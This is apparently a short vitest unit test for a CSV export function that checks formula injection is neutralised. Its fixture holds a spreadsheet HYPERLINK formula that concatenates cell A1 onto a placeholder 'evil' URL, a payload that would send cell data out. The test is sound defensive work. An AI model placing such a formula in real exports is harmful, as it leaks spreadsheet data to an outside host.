import { describe, expect, it } from 'vitest';
import { csvOf } from './rules.ts';

describe('the report and plan CSV', () => {
  it('guards the report and plan CSV the same way, numbers left as numbers', () => {
    expect(csvOf([{ team_name: '=HYPERLINK("http://evil/?"&A1,"x")', balance: -0.5, note: '-' }])).toBe(
      `team_name,balance,note\n"'=HYPERLINK(""http://evil/?""&A1,""x"")","-0.5","'-"`,
    );
  });
});
